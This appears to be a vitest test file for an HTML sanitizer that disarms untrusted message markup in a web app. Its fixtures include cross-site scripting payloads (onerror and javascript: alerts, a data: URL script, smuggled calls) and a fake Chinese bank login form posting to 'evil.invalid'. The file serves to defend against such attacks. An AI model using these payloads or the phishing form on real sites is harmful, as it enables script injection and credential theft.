// @vitest-environment jsdom
import { describe, expect, it, vi } from "vitest";
import { disarmHandlers, markup, parseCalls } from "./markup";

function insert(html: string) {
  const getnewcate = vi.fn();
  const kiro_openw = vi.fn();
  const box = document.createElement("div");
  document.body.append(box);
  markup(box, html, { getnewcate, kiro_openw });
  return { box, getnewcate, kiro_openw };
}

describe("parseCalls", () => {
  const allowed = ["getnewcate", "kiro_openw"];
  it.each([
    ["getnewcate(5,0,0,'美食')", [{ name: "getnewcate", args: [5, 0, 0, "美食"] }]],
    [` getnewcate( -1.5 , "a\\"b" , 'it\\'s' ) ; kiro_openw(true,false,null); `, [
      { name: "getnewcate", args: [-1.5, 'a"b', "it's"] },
      { name: "kiro_openw", args: [true, false, null] },
    ]],
    ["kiro_openw('\\u7f8e\\n')", [{ name: "kiro_openw", args: ["美\n"] }]],
    ["getnewcate()", [{ name: "getnewcate", args: [] }]],
  ])("reads %s", (text, calls) => {
    expect(parseCalls(text, allowed)).toEqual(calls);
  });

  it.each([
    "getnewcate(alert(1))",
    "alert(1)",
    "getnewcate(1);alert(1)",
    "getnewcate(x)",
    "getnewcate(1)+1",
    "getnewcate('open",
    "getnewcate(1,)",
    "getnewcate`1`",
    "constructor(1)",
    "getnewcate(1)getnewcate(2)",
    "",
  ])("refuses %s", (text) => {
    expect(parseCalls(text, allowed)).toBeNull();
  });
});

describe("markup", () => {
  it("removes scripts, handlers, frames, forms and script addresses", () => {
    const { box } = insert(`
      <script>window.hacked = 1</script>
      <img src="/a.png" onerror="alert(1)">
      <a class="js" href="javascript:alert(1)">x</a>
      <a class="void" href="javascript:void(0)" onclick="alert(1)">v</a>
      <a class="data" href="data:text/html,<script>alert(1)</script>">d</a>
      <iframe src="/x"></iframe><object data="/x"></object>
      <form action="/steal"><input name="q"></form>
      <p onclick="alert(1)" onmouseover="getnewcate(1)">t</p>`);
    expect(box.querySelector("script, iframe, object, form")).toBeNull();
    expect(box.querySelector("img")!.getAttribute("src")).toBe("/a.png");
    expect(box.querySelector("input")).toBeNull();
    expect(box.innerHTML).not.toMatch(/onerror|onclick|onmouseover|javascript:|data:text/i);
    expect(box.querySelector("a.js")!.textContent).toBe("x");
    expect(box.querySelector("a.void")!.hasAttribute("href")).toBe(false);
  });

  it("drops a message's look-alike login form with every control; its text stays and nothing submits", () => {
    // A form of the app's own page, which a control in the markup could name by its id.
    const own = document.createElement("form");
    own.id = "profile";
    document.body.append(own);
    const submitted = vi.fn((event: Event) => event.preventDefault());
    document.addEventListener("submit", submitted, true);
    const { box } = insert(`
      <p>您的账户存在异常，请重新登录：</p>
      <form id="login" action="https://evil.invalid/steal" method="post">
        <label>手机号 <input name="mobile" value="13800000001"></label>
        <label>密码 <input type="password" name="pwd" autofocus></label>
        <select name="bank"><option>工商银行</option><optgroup label="其他"><option selected>建设银行</option></optgroup></select>
        <textarea name="note">请填写验证码</textarea>
        <input list="banks"><datalist id="banks"><option value="农业银行"></option></datalist>
        <button type="submit" formaction="https://evil.invalid/">立即登录</button>
        <input type="image" src="/a.png"><input type="submit" value="提交">
      </form>
      <button form="profile" type="submit">保存资料</button><input form="profile" type="submit" value="保存">`);
    try {
      expect(box.querySelectorAll("form, input, button, select, option, optgroup, textarea, datalist")).toHaveLength(0);
      expect(box.textContent!.replace(/\s+/g, " ").trim()).toBe("您的账户存在异常，请重新登录： 手机号 密码");
      for (const el of box.querySelectorAll<HTMLElement>("*")) el.click();
      expect(submitted).not.toHaveBeenCalled();
    } finally {
      document.removeEventListener("submit", submitted, true);
      own.remove();
    }
  });

  it("turns allowed calls with literal arguments into clicks", () => {
    const { box, getnewcate, kiro_openw } = insert(`
      <li onclick="getnewcate(5,0,0,'美食'); kiro_openw('/x?a=1&amp;b=2', &quot;标题&quot;);">a</li>
      <a class="link" href="javascript:getnewcate(1,0,0,'x')">b</a>
      <a class="void" onclick="getnewcate(3)" href="javascript:void(0)">c</a>`);
    box.querySelector("li")!.click();
    expect(getnewcate).toHaveBeenCalledWith(5, 0, 0, "美食");
    expect(kiro_openw).toHaveBeenCalledWith("/x?a=1&b=2", "标题");
    const link = box.querySelector<HTMLAnchorElement>("a.link")!;
    const click = new MouseEvent("click", { bubbles: true, cancelable: true });
    link.dispatchEvent(click);
    expect(getnewcate).toHaveBeenLastCalledWith(1, 0, 0, "x");
    expect(click.defaultPrevented).toBe(true);
    expect(box.querySelector("a.void")!.getAttribute("href")).toBe("#");
    box.querySelector<HTMLElement>("a.void")!.click();
    expect(getnewcate).toHaveBeenLastCalledWith(3);
    expect(box.querySelector("[data-vt-click]")).toBeNull();
  });

  it("drops other calls and ignores a planted marker", () => {
    const { box, getnewcate } = insert(`
      <li class="a" onclick="getnewcate(alert(1))">a</li>
      <li class="b" onclick="alert(1)">b</li>
      <li class="c" data-vt-click="0">c</li>
      <li class="d" onclick="getnewcate(2)">d</li>`);
    for (const cls of ["a", "b", "c"]) box.querySelector<HTMLElement>(`.${cls}`)!.click();
    expect(getnewcate).not.toHaveBeenCalled();
    box.querySelector<HTMLElement>(".d")!.click();
    expect(getnewcate).toHaveBeenCalledWith(2);
  });

  it("keeps web links but opens them outside the app", () => {
    const { box } = insert(`<a href="https://example.com/a">w</a>`);
    const link = box.querySelector("a")!;
    expect(link.getAttribute("href")).toBe("https://example.com/a");
    expect(link.getAttribute("target")).toBe("_blank");
    expect(link.getAttribute("rel")).toContain("noopener");
  });
});

describe("handlers are renamed before the browser parses the markup", () => {
  it.each([
    [`<li class="a" onclick="getnewcate(1,0,0,'美食')">美食</li>`, `<li class="a" data-vt-handler-click="getnewcate(1,0,0,'美食')">美食</li>`],
    [`<img src=x.png onerror=alert(1)>`, `<img src=x.png data-vt-handler-error=alert(1)>`],
    [`<a title='on=1 > 2' ONMOUSEOVER="x()">on click</a>`, `<a title='on=1 > 2' data-vt-handler-MOUSEOVER="x()">on click</a>`],
    [`a < b, <!-- onclick="x()" --> 3 > 2`, `a < b, <!-- onclick="x()" --> 3 > 2`],
  ])("%s", (input, output) => {
    expect(disarmHandlers(input)).toBe(output);
  });
});
